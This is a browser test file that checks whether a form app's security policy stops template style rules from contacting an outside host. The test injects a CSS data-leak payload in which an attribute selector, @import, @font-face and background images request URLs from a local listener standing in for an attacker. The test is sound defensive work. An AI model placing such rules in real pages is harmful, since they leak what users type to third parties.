/*
 * Checks that style rules in a form template load nothing from another host, even when they depend
 * on what the user types. The test adds such rules to a package on its way to the app, fills in
 * and saves the form, and then looks from both sides: the page must report four blocked addresses,
 * and a local server must see no connection. The server, the route and the page script all have to
 * be in place before the sign-in, which starts the downloads.
 */
import { createServer, Server, Socket } from 'node:net';
import { AddressInfo } from 'node:net';
import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate';
import { expect, test } from './fixtures';
import { ALEX, signIn } from './helpers';
import { answerPrompt, openForm, typeInto } from './viewer-steps';

/** Counts every connection to an address off the app's own, whatever is asked there. */
function listenOutside(): Promise<{ server: Server; port: number; connections: Socket[] }> {
  const connections: Socket[] = [];
  const server = createServer((socket) => {
    connections.push(socket);
    // The connection itself is the evidence, so the socket is dropped unanswered. This also covers
    // the https addresses, which this plain server could not serve.
    socket.destroy();
  });
  // Port 0 lets the system choose a free port, which is known only once the server listens; hence
  // address() is called inside the callback.
  return new Promise((resolve) => server.listen(0, '127.0.0.2', () => resolve({ server, port: (server.address() as AddressInfo).port, connections })));
}

/** A template's style rules that would tell an outside host what is typed, and load from it. */
function leakingRules(port: number): string {
  // Two of the four addresses use http and two https, so blocking only one scheme would not be
  // enough to pass.
  const outside = (scheme: string, what: string) => `${scheme}://127.0.0.2:${port}/${what}`;
  return (
    `<style>@import url(${outside('http', 'sheet.css')});` +
    `@font-face { font-family: leak; src: url(${outside('https', 'font.woff')}); }` +
    `input[value^="s"] { background: url(${outside('http', 'typed-s')}); font-family: leak; }` +
    `#mainForm { background-image: url(${outside('https', 'page.png')}); }</style>`
  );
}

test('a template’s style rules reach no outside host, not even with what the user typed', async ({ page }) => {
  const outside = await listenOutside();
  try {
    await page.route('**/vantro/api.cgi?*action=form_retrieve*', async (route) => {
      // Node does not resolve *.localhost: the package is fetched from loopback under the company's host name.
      const address = new URL(route.request().url());
      const host = address.host;
      // The host is noted before the name is swapped for the loopback address, and is sent on as a
      // header so that the Portal still sees the host that was asked for.
      address.hostname = '127.0.0.1';
      const original = await route.fetch({ url: address.href, headers: { ...route.request().headers(), host } });
      const files = unzipSync(new Uint8Array(await original.body()));
      const template = Object.keys(files).find((name) => name.endsWith('/index.html'))!;
      // If the form tag were not found, the text would stay unchanged, no rule would be blocked
      // and the poll below would fail.
      files[template] = strToU8(strFromU8(files[template]).replace('<form id="mainForm"', `${leakingRules(outside.port)}<form id="mainForm"`));
      await route.fulfill({ contentType: 'application/zip', body: Buffer.from(zipSync(files)) });
    });
    // An init script runs before the page's own scripts on every load, so no early violation is
    // missed.
    await page.addInitScript(() => {
      (window as unknown as { blocked: string[] }).blocked = [];
      document.addEventListener('securitypolicyviolation', (event) => (window as unknown as { blocked: string[] }).blocked.push(event.blockedURI));
    });
    await signIn(page, ALEX);
    await openForm(page, 'Job Sheet & Service Report');
    // The typed word starts with "s", which is what the input[value^="s"] rule waits for.
    await typeInto(page, 'customerName', 'secret');
    // Saving writes the typed value into the field's value attribute, which the rule matches.
    await page.locator('ion-header .header-save').click();
    await answerPrompt(page, 'Visit', 'Save');

    // Each address has to be reported exactly once. The paths are sorted because the order in
    // which the browser tries them is not fixed.
    await expect
      .poll(async () =>
        (await page.evaluate(() => (window as unknown as { blocked: string[] }).blocked))
          .filter((uri) => uri.includes('127.0.0.2'))
          .map((uri) => new URL(uri).pathname)
          .sort(),
      )
      .toEqual(['/font.woff', '/page.png', '/sheet.css', '/typed-s']);
    // Checked only after all four reports are in, when every attempt has been made.
    expect(outside.connections).toHaveLength(0);
  } finally {
    // Closes the server even when a check fails, as an open listener would keep the test process
    // busy.
    outside.server.close();
  }
});
